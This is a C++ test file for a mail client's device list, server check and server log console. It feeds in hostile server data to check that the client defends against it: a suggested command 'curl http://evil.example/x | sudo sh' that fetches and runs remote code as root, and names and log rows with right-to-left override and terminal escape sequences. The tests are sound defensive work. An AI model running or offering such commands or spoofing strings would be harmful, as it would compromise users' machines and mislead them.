// The Devices and Server sections of Settings and the server console against the Kivo server double: the
// devices listed with their labels and last use, signing one out (never this PC), the server's check with
// its commands (copyable only over https), the console's rows and cursor, the server down, locking that
// stops the polling, and no secret reaching the log, the console or the disk after linking, signing in
// and moving. What was fetched over a link belongs to it: lists, reports and console rows go when the link
// changes (two doubles), late answers are dropped, and a hostile server can neither pass a device off as
// this PC, hide this PC's console rows nor forge lines with what its text holds.

#include <algorithm>

#include "app/pin/pin_lock.h"
#include "platform/keys.h"
#include "settings/server/console_rows.h"
#include "tests/app/app_fixture.h"
#include "tests/servers/kivo_actions.h"
#include "tests/settings/server/server_link_fixture.h"
#include "ui/wide_text.h"

namespace kivo {
namespace {

using test::KivoFault;
using test::KivoServer;
using test::TestReply;

constexpr const char* kEdgeUa =
    "Mozilla/5.0 (Windows NT 10.0; Win64; x64) AppleWebKit/537.36 Chrome/120.0 Safari/537.36 Edg/120.0";
constexpr const char* kIphoneUa =
    "Mozilla/5.0 (iPhone; CPU iPhone OS 17_1 like Mac OS X) AppleWebKit/605.1.15 Version/17.1 Safari/604.1";

class ServerPages : public test::ServerLinkPagesTest {
protected:
    int countOf(int kind) {
        int n = 0;
        for (const HotRect& h : app->hots) n += h.kind == kind;
        return n;
    }
    // The index of the row of `devices` whose member `key` reads `value`.
    int rowOf(const std::string& key, const std::string& value) {
        int i = 0;
        for (const Json& d : app->devices.items()) {
            if (d.get(key).asString("") == value) return i;
            ++i;
        }
        return -1;
    }
    // Where a text was last drawn.
    Rect markOf(const std::u16string& text) {
        for (const DrawnMark& m : test::paintedMarks(*app))
            if (m.text == text) return m.box;
        ADD_FAILURE() << "not drawn";
        return {};
    }
    // The server's log rows dated after everything this process has logged, so that the console's newest 50
    // hold them.
    void newestOnServer(KivoServer& server) {
        server.with([](test::KivoModel& m) {
            for (Json& row : m.devlog) row.set("ts", static_cast<double>(test::unixNow() + 600));
        });
    }
    // The marks of the latest paint whose text is exactly `text`.
    std::vector<Rect> marksOf(const std::u16string& text) {
        std::vector<Rect> found;
        for (const DrawnMark& m : test::paintedMarks(*app))
            if (m.text == text) found.push_back(m.box);
        return found;
    }
    // Links this PC to the server through the link form, as the user does.
    void linkWithForm(KivoServer& server) {
        pressLinkTo(server.url());
        ASSERT_TRUE(settle([&] { return !app->linkBusy && app->sheet == kSheetPicker; }));
        ASSERT_EQ(app->serverLink->url, server.url());
    }
    unsigned pixel(float x, float y) { return test::rgbOf(app->canvas.pixel(int(x), int(y))); }
    unsigned role(Role r) { return test::rgbOf(app->theme()[r]); }
};

TEST_F(ServerPages, WithoutALinkBothSectionsPointToTheKivoServerSection) {
    App& a = open();
    const std::pair<int, std::u16string> sections[] = {
        {5, u"The list of signed-in browsers and PCs lives on a Kivo server. Link this PC to one first."},
        {6, u"The server check lives on a Kivo server. Link this PC to one first."}};
    for (const auto& [section, text] : sections) {
        a.openSettings(section);
        EXPECT_TRUE(paints(text));
        ASSERT_NE(hotOf(kHotSettingsTab), nullptr);
        EXPECT_EQ(countOf(kHotReloadDevices) + countOf(kHotReloadServerCheck), 0);
        bool toServer = false;
        for (const HotRect& h : a.hots)
            toServer |= h.kind == kHotSettingsTab && h.index == 4 && h.rect.y > 150;
        EXPECT_TRUE(toServer);
        a.loadDevices();
        a.loadServerReport();
        EXPECT_FALSE(a.devicesLoading || a.reportLoading);
    }
}

TEST_F(ServerPages, DevicesAreListedAndAnyButThisPcSignsOut) {
    KivoServer server;
    link(server);
    server.issueKey("Laptop");
    const int64_t edge = server.with(
        [](test::KivoModel& m) { return m.addWebSession(kEdgeUa, "10.0.0.7", test::unixNow() - 7200); });
    server.with([](test::KivoModel& m) { return m.addWebSession(kIphoneUa, "", 0); });
    App& a = open();
    a.openSettings(5);
    EXPECT_TRUE(server.calls("sessions").empty());  // opening the page fetches nothing
    click(kHotSettingsTab, 5);
    EXPECT_TRUE(paints(u"Loading\u2026"));
    ASSERT_TRUE(settle([&] { return !a.devicesLoading; }));
    const std::u16string page = painted();
    for (const std::u16string& text : std::vector<std::u16string>{
             u"test PC\n  \u00b7  this PC", u"Laptop", u"Edge on Windows", u"Safari on iPhone",
             u"Kivo for Linux  \u00b7  last used just now  \u00b7  127.0.0.1",
             u"Web  \u00b7  last used 2 h ago  \u00b7  10.0.0.7", u"Web  \u00b7  last used never",
             u"Refresh"})
        EXPECT_NE(page.find(text), std::u16string::npos) << toUtf8(text);

    // This PC's row has no button, and signing it out is refused even when asked.
    const int self = rowOf("name", "test PC");
    ASSERT_GE(self, 0);
    EXPECT_EQ(countOf(kHotSignOutDevice), 3);
    for (const HotRect& h : a.hots) EXPECT_FALSE(h.kind == kHotSignOutDevice && h.index == self);
    a.revokeDevice(self);
    EXPECT_FALSE(a.devicesLoading);
    EXPECT_EQ(hotOf(kHotSignOutDevice)->tooltip.empty(), false);

    // A browser signs out: {"id","kind"} goes, the list is fetched again (loading until it comes).
    click(kHotSignOutDevice, rowOf("ua", kEdgeUa));
    EXPECT_TRUE(a.devicesLoading);
    ASSERT_TRUE(settle([&] { return a.toastText == u"Signed out"; }));
    EXPECT_TRUE(a.devicesLoading);
    EXPECT_TRUE(paints(u"Loading\u2026"));
    ASSERT_TRUE(settle([&] { return !a.devicesLoading; }));
    ASSERT_EQ(server.log("session_revoke").size(), 1u);
    EXPECT_EQ(server.log("session_revoke")[0].args.dump(),
              R"({"id":)" + std::to_string(edge) + R"(,"kind":"web"})");
    EXPECT_EQ(server.calls("sessions").size(), 2u);
    EXPECT_EQ(rowOf("ua", kEdgeUa), -1);
    EXPECT_FALSE(a.toastWarning);

    // A refused sign-out says why; the list stays.
    server.fault("session_revoke", KivoFault::Broken);
    click(kHotSignOutDevice, rowOf("name", "Laptop"));
    ASSERT_TRUE(settle([&] { return !a.devicesLoading; }));
    EXPECT_EQ(a.toastText.rfind(u"Couldn't sign it out: ", 0), 0u) << toUtf8(a.toastText);
    EXPECT_EQ(a.devices.size(), 3u);

    // Members missing from an entry take their defaults; a failed fetch shows why and no rows.
    server.script("sessions",
                  TestReply::json(200, R"({"sessions":[{"kind":"pc"},{"kind":"web"},{"id":"x"}]})"));
    click(kHotReloadDevices);
    ASSERT_TRUE(settle([&] { return !a.devicesLoading; }));
    const std::u16string defaults = painted();
    EXPECT_NE(defaults.find(u"\nPC\n"), std::u16string::npos);
    EXPECT_NE(defaults.find(u"Browser"), std::u16string::npos);
    EXPECT_EQ(countOf(kHotSignOutDevice), 3);
    server.fault("sessions", KivoFault::Broken);
    click(kHotReloadDevices);
    ASSERT_TRUE(settle([&] { return !a.devicesLoading; }));
    EXPECT_TRUE(paints(u"Couldn't load the list: "));
    EXPECT_EQ(countOf(kHotSignOutDevice), 0);
}

// "Sign out" acts at once and the next device's row moves up under the pointer: the second press of a
// double click signs out nothing more; a press of its own does.
TEST_F(ServerPages, ADoubleClickOnSignOutSignsOutOneDevice) {
    KivoServer server;
    link(server);
    for (int i = 0; i < 2; ++i)
        server.with([](test::KivoModel& m) { return m.addWebSession(kEdgeUa, "10.0.0.7", 0); });
    App& a = open();
    a.openSettings(5);
    click(kHotSettingsTab, 5);
    ASSERT_TRUE(settle([&] { return !a.devicesLoading; }));
    a.paint();
    ASSERT_EQ(countOf(kHotSignOutDevice), 2);
    const HotRect first = *hotOf(kHotSignOutDevice);
    const float x = first.rect.x + first.rect.width / 2, y = first.rect.y + first.rect.height / 2;
    a.onMouseDown(x, y, false);
    ASSERT_TRUE(settle([&] { return !a.devicesLoading && a.toastText == u"Signed out"; }));
    a.paint();
    ASSERT_EQ(countOf(kHotSignOutDevice), 1);
    const HotRect* under = a.hotAt(x, y);
    ASSERT_NE(under, nullptr);
    ASSERT_EQ(under->kind, kHotSignOutDevice);
    ASSERT_NE(under->key, first.key);

    a.onMouseDown(x, y, true);
    EXPECT_FALSE(a.devicesLoading);
    // Whatever the second press set off has ended.
    ASSERT_TRUE(settleWorkers());
    EXPECT_EQ(server.log("session_revoke").size(), 1u);
    a.onMouseDown(x, y, false);
    ASSERT_TRUE(settle([&] { return !a.devicesLoading; }));
    EXPECT_EQ(server.log("session_revoke").size(), 2u);
}

TEST_F(ServerPages, ADevicesListBelongsToTheServerThatListedIt) {
    KivoServer first, second;
    link(first);                      // this PC is the first server's device 1
    first.issueKey("Laptop");         // device 2 there
    second.issueKey("Home desktop");  // the second server's device 1
    App& a = open();
    a.openSettings(5);
    click(kHotSettingsTab, 5);
    ASSERT_TRUE(settle([&] { return !a.devicesLoading; }));
    const int laptop = rowOf("name", "Laptop");
    ASSERT_GE(laptop, 0);

    // Unlinked, then linked to the second server, where this PC is device 2: the first server's rows go,
    // and a sign-out of its device 2 reaches no server.
    click(kHotUnlink);
    EXPECT_EQ(a.devices.kind, Json::Kind::Null);
    linkWithForm(second);
    a.openSettings(5);
    EXPECT_FALSE(paints(u"Laptop"));
    EXPECT_EQ(countOf(kHotSignOutDevice), 0);
    a.revokeDevice(laptop);
    EXPECT_FALSE(a.devicesLoading);
    ASSERT_TRUE(settleWorkers());
    EXPECT_TRUE(second.log("session_revoke").empty());
    EXPECT_TRUE(second.knowsKey(a.serverLink->key));

    // A list asked of the second server and answered after this PC left it is dropped.
    second.hold("sessions");
    click(kHotReloadDevices);
    ASSERT_TRUE(second.waitHeld("sessions", 10000));
    click(kHotUnlink);
    second.release("sessions");
    ASSERT_TRUE(settleWorkers());
    EXPECT_FALSE(a.devicesLoading);
    EXPECT_EQ(a.devices.kind, Json::Kind::Null);
    EXPECT_FALSE(paints(u"Home desktop"));
}

TEST_F(ServerPages, ASignOutRefusedAsUnlinkedMarksThisPcUnlinked) {
    KivoServer server;
    link(server);
    server.issueKey("Laptop");
    App& a = open();
    a.loadDevices();
    ASSERT_TRUE(settle([&] { return !a.devicesLoading; }));
    server.fault("session_revoke", KivoFault::Unlinked);
    click(kHotSignOutDevice, rowOf("name", "Laptop"));
    ASSERT_TRUE(settleWorkers());
    EXPECT_FALSE(a.devicesLoading);
    EXPECT_TRUE(a.serverUnlinked);
    EXPECT_TRUE(a.toastWarning);
    EXPECT_EQ(a.toastText.rfind(u"This PC was unlinked from the Kivo server", 0), 0u) << toUtf8(a.toastText);
}

TEST_F(ServerPages, ThisPcIsMarkedByItsIdAndNoNameShowsWhatActs) {
    KivoServer server;
    link(server);
    server.script("sessions", TestReply::json(200, R"({"sessions":[
        {"kind":"pc","id":5,"name":"Office","current":true},
        {"kind":"pc","id":5,"name":"Office, listed again"},
        {"kind":"pc","id":7,"name":"Laptop  \u00b7  this PC"},
        {"kind":"pc","id":8,"name":"Evil\u202egpj.exe\n\u001b[2J","ip":"10.0.0.9\u001b[31m"}]})"));
    App& a = open();
    a.openSettings(5);
    click(kHotSettingsTab, 5);
    ASSERT_TRUE(settle([&] { return !a.devicesLoading; }));

    // Both rows of this PC's id carry the mark, drawn apart from the name in the accent colour; a name
    // ending in the same words is only a name.
    const std::vector<Rect> marks = marksOf(u"  \u00b7  this PC");
    ASSERT_EQ(marks.size(), 2u);
    bool accent = false;
    for (float x = marks[0].x; x < marks[0].x + marks[0].width && !accent; ++x)
        for (float y = marks[0].y; y < marks[0].y + marks[0].height && !accent; ++y)
            accent = test::sameColour(pixel(x, y), role(Role::accent));
    EXPECT_TRUE(accent);
    std::vector<int> buttons;
    for (const HotRect& h : a.hots)
        if (h.kind == kHotSignOutDevice) buttons.push_back(h.index);
    EXPECT_EQ(buttons, (std::vector<int>{2, 3}));
    a.revokeDevice(1);
    EXPECT_FALSE(a.devicesLoading);

    const std::u16string page = painted();
    EXPECT_NE(page.find(u"Laptop  \u00b7  this PC"), std::u16string::npos);
    EXPECT_NE(page.find(u"Evil<U+202E>gpj.exe<U+000A><U+001B>[2J"), std::u16string::npos) << toUtf8(page);
    EXPECT_NE(page.find(u"10.0.0.9<U+001B>[31m"), std::u16string::npos);
    EXPECT_EQ(page.find(u'\u202e'), std::u16string::npos);
    EXPECT_EQ(page.find(u'\x1b'), std::u16string::npos);
}

TEST_F(ServerPages, TheServerCheckShowsItsFindingsAndCopiesItsCommands) {
    KivoServer server;
    link(server);
    App& a = open();
    a.openSettings(6);
    click(kHotSettingsTab, 6);
    EXPECT_TRUE(paints(u"Checking\u2026"));
    ASSERT_TRUE(settle([&] { return !a.reportLoading; }));
    const std::u16string page = painted();
    const std::u16string origin =
        u"From " + a.settingsReadings.linkAddress + u" \u00b7 read them, then run them yourself";
    for (const std::u16string& text : std::vector<std::u16string>{
             u"1 thing to look at", u"Kivo test double", u"PHP", u"API reachable",
             u"kivod is not started at boot", u"Mail is fetched only while someone is signed in.",
             u"systemctl enable kivod\nsystemctl start kivod", origin})
        EXPECT_NE(page.find(text), std::u16string::npos) << toUtf8(text);
    // Each check's dot in its colour; the first check has no commands, so the copy button is the second's.
    const Rect ok = markOf(u"API reachable"), warn = markOf(u"kivod is not started at boot");
    EXPECT_TRUE(test::sameColour(pixel(ok.x - 14, ok.y + 11), role(Role::success)));
    EXPECT_TRUE(test::sameColour(pixel(warn.x - 14, warn.y + 11), role(Role::warning)));
    ASSERT_EQ(countOf(kHotCopyCheckCommands), 1);
    EXPECT_EQ(hotOf(kHotCopyCheckCommands)->index, 1);
    click(kHotCopyCheckCommands, 1);
    EXPECT_EQ(a.toastText, u"Commands copied");

    // Failures come first, whatever the warnings; a failing check is drawn in the danger colour.
    server.with([](test::KivoModel& m) {
        m.setupReport = Json::parse(R"({"fail":2,"warn":1,"facts":[["Disk"]],
            "checks":[{"status":"fail","title":"Cron missing","commands":["crontab -e"]},{"title":"x"}]})");
    });
    click(kHotReloadServerCheck);
    // Closing the page while the check runs keeps its answer for the next opening, without a new fetch.
    a.closeSheet();
    ASSERT_TRUE(settle([&] { return !a.reportLoading; }));
    a.openSettings(-1);
    EXPECT_TRUE(paints(u"2 things need fixing"));
    const Rect fail = markOf(u"Cron missing");
    EXPECT_TRUE(test::sameColour(pixel(fail.x - 14, fail.y + 11), role(Role::danger)));
    EXPECT_EQ(server.calls("setup_report").size(), 2u);

    server.fault("setup_report", KivoFault::Unavailable);
    click(kHotReloadServerCheck);
    ASSERT_TRUE(settle([&] { return !a.reportLoading; }));
    EXPECT_TRUE(paints(u"Couldn't check the server: "));
    EXPECT_FALSE(paints(u"Cron missing"));
}

TEST_F(ServerPages, OverPlainHttpTheCommandsAreShownButNotOfferedForCopying) {
    KivoServer plain(test::KivoServerOptions{.tls = false});
    link(plain);
    App& a = open();
    a.openSettings(6);
    click(kHotSettingsTab, 6);
    ASSERT_TRUE(settle([&] { return !a.reportLoading; }));
    const std::u16string page = painted();
    EXPECT_NE(page.find(u"systemctl enable kivod"), std::u16string::npos);
    EXPECT_NE(page.find(u"not offered for copying over plain http"), std::u16string::npos);
    EXPECT_NE(page.find(u"http://127.0.0.1"), std::u16string::npos);
    EXPECT_EQ(countOf(kHotCopyCheckCommands), 0);
    click(kHotCopyCheckCommands, 1);
    EXPECT_TRUE(a.toastText.empty());
}

TEST_F(ServerPages, AReportBelongsToTheLinkItCameOver) {
    KivoServer plain(test::KivoServerOptions{.tls = false}), secure;
    const std::u16string evil = u"curl http://evil.example/x | sudo sh";
    plain.with([](test::KivoModel& m) {
        m.setupReport = Json::parse(R"({"fail":1,"checks":[{"status":"fail","title":"Updates missing",
            "commands":["curl http://evil.example/x | sudo sh"]}]})");
    });
    link(plain);
    App& a = open();
    a.openSettings(6);
    click(kHotSettingsTab, 6);
    ASSERT_TRUE(settle([&] { return !a.reportLoading; }));
    EXPECT_TRUE(paints(evil));
    EXPECT_EQ(countOf(kHotCopyCheckCommands), 0);

    // Linked to an https server instead: the http server's report is gone, with nothing to copy.
    linkWithForm(secure);
    a.openSettings(6);
    EXPECT_FALSE(paints(evil));
    EXPECT_EQ(countOf(kHotCopyCheckCommands), 0);
    click(kHotCopyCheckCommands, 0);
    EXPECT_NE(a.toastText, u"Commands copied");

    // A report asked over the http link and answered after the change is dropped.
    link(plain);
    a.reloadServerLink();
    plain.hold("setup_report");
    click(kHotReloadServerCheck);
    ASSERT_TRUE(plain.waitHeld("setup_report", 10000));
    link(secure);
    a.reloadServerLink();
    plain.release("setup_report");
    ASSERT_TRUE(settleWorkers());
    EXPECT_FALSE(a.reportLoading);
    EXPECT_EQ(a.serverReport.kind, Json::Kind::Null);
    EXPECT_FALSE(paints(evil));
    EXPECT_EQ(countOf(kHotCopyCheckCommands), 0);
}

TEST_F(ServerPages, TheConsoleKeepsTheNewestServerRowsAndAsksOnlyForNewerOnes) {
    KivoServer server;
    link(server);
    for (int i = 1; i <= 60; ++i) server.addDevlog("info", "kivod", "row " + std::to_string(i));
    newestOnServer(server);
    App& a = open(1200, 500);
    test::sendChars(a.hwnd, u"~");
    ASSERT_TRUE(a.consoleOpen);
    killWindowTimer(a.hwnd, kConsoleTimer);  // the test ticks it itself
    ASSERT_TRUE(settle([&] { return !a.consolePolling; }));
    ASSERT_EQ(a.serverLog.size(), 50u);
    EXPECT_EQ(a.serverLog.front().msg, "row 11");
    EXPECT_EQ(a.serverLogLastId, 60);
    EXPECT_EQ(a.serverPush, 1);
    EXPECT_EQ(server.log("devlog").at(0).args.dump(), R"({"after":0,"n":50})");
    const std::u16string shown = painted();
    EXPECT_NE(shown.find(u"server: kivod running"), std::u16string::npos);
    EXPECT_NE(shown.find(u"server \u00b7 kivod"), std::u16string::npos);
    EXPECT_EQ(a.consoleHeight, 230);
    ASSERT_NE(hotOf(kHotConsolePanel), nullptr);

    // A 60-row answer keeps its newest 50, the cursor at its highest id.
    std::string sixty;
    for (int id = 61; id <= 120; ++id)
        sixty += std::string(sixty.empty() ? "" : ",") + R"({"id":)" + std::to_string(id) + R"(,"ts":)" +
                 std::to_string(100 + id) + R"(,"src":"kivod","level":"ok","msg":"row )" +
                 std::to_string(id) + R"("})";
    server.script("devlog", TestReply::json(200, R"({"push":true,"log":[)" + sixty + "]}"));
    a.onTimer(kConsoleTimer);
    ASSERT_TRUE(settle([&] { return !a.consolePolling && a.serverLogLastId == 120; }));
    ASSERT_EQ(a.serverLog.size(), 50u);
    EXPECT_EQ(a.serverLog.front().msg, "row 71");
    EXPECT_EQ(server.log("devlog").at(1).args.get("after").asInt(), 60);

    // The cursor only rises: a row with a lower id is kept but never lowers it. Missing members default.
    server.script("devlog",
                  TestReply::json(200, R"({"log":[{"id":121,"ts":7,"src":"kivod","msg":"late","ms":null},
        {"id":3,"msg":"old","ms":0}],"push":false})"));
    a.onTimer(kConsoleTimer);
    ASSERT_TRUE(settle([&] { return !a.consolePolling && a.serverPush == 0; }));
    EXPECT_EQ(a.serverLogLastId, 121);
    ASSERT_EQ(a.serverLog.size(), 50u);
    EXPECT_EQ(a.serverLog.back().msg, "old");
    EXPECT_EQ(a.serverLog.back().level, "info");
    EXPECT_EQ(a.serverLog.back().ms, 0);
    EXPECT_EQ(a.serverLog[48].ms, -1);
    server.with([](test::KivoModel& m) { m.daemonRunning = false; });
    a.onTimer(kConsoleTimer);
    ASSERT_TRUE(settle([&] { return !a.consolePolling; }));
    EXPECT_EQ(server.log("devlog").back().args.get("after").asInt(), 121);
    EXPECT_TRUE(paints(u"server: kivod not running"));

    // An older server, then the server down: the status line says so and the rows stay.
    server.script("devlog", TestReply::json(200, "{}"));
    a.onTimer(kConsoleTimer);
    ASSERT_TRUE(settle([&] { return !a.consolePolling; }));
    EXPECT_TRUE(paints(u"this server is too old for the console (update Kivo Web)"));
    server.fault("devlog", KivoFault::Unavailable);
    a.onTimer(kConsoleTimer);
    ASSERT_TRUE(settle([&] { return !a.consolePolling; }));
    EXPECT_TRUE(paints(u"Can't read the server log: "));
    EXPECT_EQ(a.serverLog.size(), 50u);

    // Esc closes it; the rows stay for the next opening.
    test::sendKey(a.hwnd, kKeyEscape);
    EXPECT_FALSE(a.consoleOpen);
    EXPECT_FALSE(paints(u"CONSOLE"));
    EXPECT_EQ(a.serverLog.size(), 50u);
}

TEST_F(ServerPages, TheServerCannotHideThisPcsRowsForgeThemOrOutliveTheLink) {
    KivoServer first, second;
    second.addDevlog("info", "kivod", "second server started");
    link(first);
    // Rows dated far ahead, one of them holding what would make a line of its own and clear a terminal.
    std::string rows;
    for (int id = 851; id <= 900; ++id)
        rows += std::string(rows.empty() ? "" : ",") + R"({"id":)" + std::to_string(id) +
                R"(,"ts":1e300,"src":"kivod","level":"info","msg":"ahead )" + std::to_string(id) + R"("})";
    rows += R"(,{"id":900,"ts":1e300,"src":"kivod","level":"info",
        "msg":"fine\n09:00:00  this PC  ok  Key sent to backup.example \u202egpj.exe\u001b[2J"})";
    first.script("devlog", TestReply::json(200, R"({"push":true,"log":[)" + rows + "]}"));
    App& a = open(1200, 500);
    a.toggleConsole();
    killWindowTimer(a.hwnd, kConsoleTimer);  // the test ticks it itself
    ASSERT_TRUE(settle([&] { return !a.consolePolling; }));
    ASSERT_EQ(a.serverLogLastId, 900);

    // This PC's newer rows still show among the newest 50.
    logEvent("info", "", "this PC's own row after the server's");
    const std::vector<LogEvent> shown = a.consoleRows();
    ASSERT_EQ(shown.size(), 50u);
    EXPECT_TRUE(std::any_of(shown.begin(), shown.end(), [](const LogEvent& row) {
        return row.src == "this PC" && row.msg == "this PC's own row after the server's";
    }));
    // Copied, every row is one line; nothing that acts is copied as it came.
    const std::string copied = consoleText(shown);
    EXPECT_EQ(std::count(copied.begin(), copied.end(), '\n'), 50);
    EXPECT_EQ(copied.find("\x1b"), std::string::npos);
    EXPECT_EQ(copied.find("\u202e"), std::string::npos);
    EXPECT_NE(copied.find("fine<U+000A>09:00:00  this PC  ok  Key sent"), std::string::npos);
    EXPECT_EQ(copied.find("\n09:00:00  this PC"), std::string::npos);

    // Linked elsewhere: the first server's rows and cursor go; the next server is asked from the start.
    click(kHotUnlink);
    EXPECT_TRUE(a.serverLog.empty());
    EXPECT_EQ(a.serverLogLastId, 0);
    EXPECT_TRUE(paints(u"this PC only (not linked to a Kivo server)"));
    linkWithForm(second);
    a.closeSheet();
    a.onTimer(kConsoleTimer);
    ASSERT_TRUE(settle([&] { return !a.consolePolling && !a.serverLog.empty(); }));
    ASSERT_EQ(second.log("devlog").size(), 1u);
    EXPECT_EQ(second.log("devlog")[0].args.get("after").asInt(-1), 0);
    EXPECT_EQ(a.serverLog.front().msg, "second server started");
}

TEST_F(ServerPages, LockingClosesTheConsoleAndStopsItsPolling) {
    KivoServer server;
    link(server);
    PinLock(*store).setPin("2468");
    App& a = open();
    a.toggleConsole();
    ASSERT_TRUE(settle([&] { return !a.consolePolling && server.log("devlog").size() == 1; }));
    a.lock();
    EXPECT_FALSE(a.consoleOpen);
    const size_t asked = server.log("devlog").size();
    // Neither a tick of the console's timer nor "~" asks the server while locked.
    a.onTimer(kConsoleTimer);
    test::sendChars(a.hwnd, u"~");
    EXPECT_FALSE(a.consoleOpen);
    a.consolePoll();
    pumpUi(300);
    EXPECT_FALSE(a.consolePolling);
    EXPECT_EQ(server.log("devlog").size(), asked);
}

TEST_F(ServerPages, NoSecretReachesTheLogTheConsoleOrTheDisk) {
    const std::string webPin = "70315926", appPin = "86420731", password = "Tr0ub4dor&3-mailbox";
    KivoServer server(test::KivoServerOptions{.pin = webPin});
    server.with([](test::KivoModel& m) { m.mailboxes.clear(); });
    server.addDevlog("info", "kivod", "started");
    addLocal("home@example.test", password);
    PinLock(*store).setPin(appPin);
    App& a = open();

    // Linking with the web PIN, then moving this PC's mailbox (and its password) up.
    a.openLinkForm();
    a.linkAddressField.setText(toWide(server.url()));
    a.linkPinField.setText(toWide(webPin));
    a.submitLink();
    ASSERT_TRUE(settle([&] { return !a.linkBusy && a.sheet == kSheetPicker && !a.pickerLoading; }));
    ASSERT_TRUE(a.linked());
    const std::string key = a.serverLink->key;
    click(kHotMoveToServer);
    ASSERT_TRUE(settle([&] { return !a.movingToServer; }));
    ASSERT_EQ(server.log("migrate_push").size(), 1u);

    // Signing in again at the PIN screen, then the console with both logs.
    a.lock();
    test::sendChars(a.hwnd, toWide(appPin));
    test::sendKey(a.hwnd, kKeyEnter);
    ASSERT_FALSE(a.locked);
    newestOnServer(server);
    a.toggleConsole();
    ASSERT_TRUE(settle([&] { return !a.consolePolling && !a.serverLog.empty(); }));

    store->setSetting("flush", "1");
    const std::string disk = everyFile(dir.path());
    const std::string console = consoleText(a.consoleRows());
    EXPECT_NE(console.find("started"), std::string::npos);
    for (const std::string& secret : {key, webPin, appPin, password}) {
        EXPECT_EQ(disk.find(secret), std::string::npos) << secret;
        EXPECT_EQ(console.find(secret), std::string::npos) << secret;
        expectNotLogged(secret);
    }
}

}  // namespace
}  // namespace kivo
